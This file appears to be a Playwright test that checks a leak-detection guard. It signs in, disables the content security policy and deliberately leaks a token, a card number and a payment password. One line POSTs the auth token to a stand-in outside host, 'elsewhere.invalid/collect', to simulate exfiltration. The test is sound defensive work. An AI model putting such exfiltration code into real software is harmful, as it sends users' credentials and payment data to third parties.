import { DEMO_PAY_PASSWORD } from '../sandbox/areas/core.ts'
import { expect, test, watchLeaks } from './fixtures.ts'

// The guard every test runs under, shown catching each kind of leak on a page of its own.
test('the leak guard finds a token, a code and a card number wherever they turn up', async ({ browser, sandbox, signIn }) => {
  // Without the policy, which would stop the request to another host before it is made.
  const context = await browser.newContext({ baseURL: sandbox.url, bypassCSP: true })
  const page = await context.newPage()
  const watch = watchLeaks(context, sandbox)
  const { token } = await signIn(page)
  await page.goto('/')
  // The app's own call, whose reply hands the token back: the guard learns it from there.
  await expect(page.locator('.kv-tabbar')).toBeVisible()
  const card = (sandbox.sandbox.db.prepare("SELECT bank_card AS v FROM agents WHERE bank_card != '' LIMIT 1").get() as { v: string }).v
  await page.evaluate(
    ({ token, card, password }) => {
      console.info(`signed in with ${token}`)
      localStorage.setItem('last_card', card)
      void fetch(`/images/none.png?c=${password}`).catch(() => {})
      void fetch('https://elsewhere.invalid/collect', { method: 'POST', body: `t=${token}` }).catch(() => {})
    },
    { token, card, password: DEMO_PAY_PASSWORD },
  )
  await page.waitForTimeout(300)
  const leaks = await watch.done()
  await context.close()
  expect(leaks).toEqual([
    expect.stringMatching(/^console: signed in with /),
    expect.stringMatching(/^address: .*\/images\/none\.png\?c=/),
    'token sent to https://elsewhere.invalid/collect',
    expect.stringMatching(/holds last_card$/),
    expect.stringMatching(/^storage of .*: \d+$/),
  ])
})
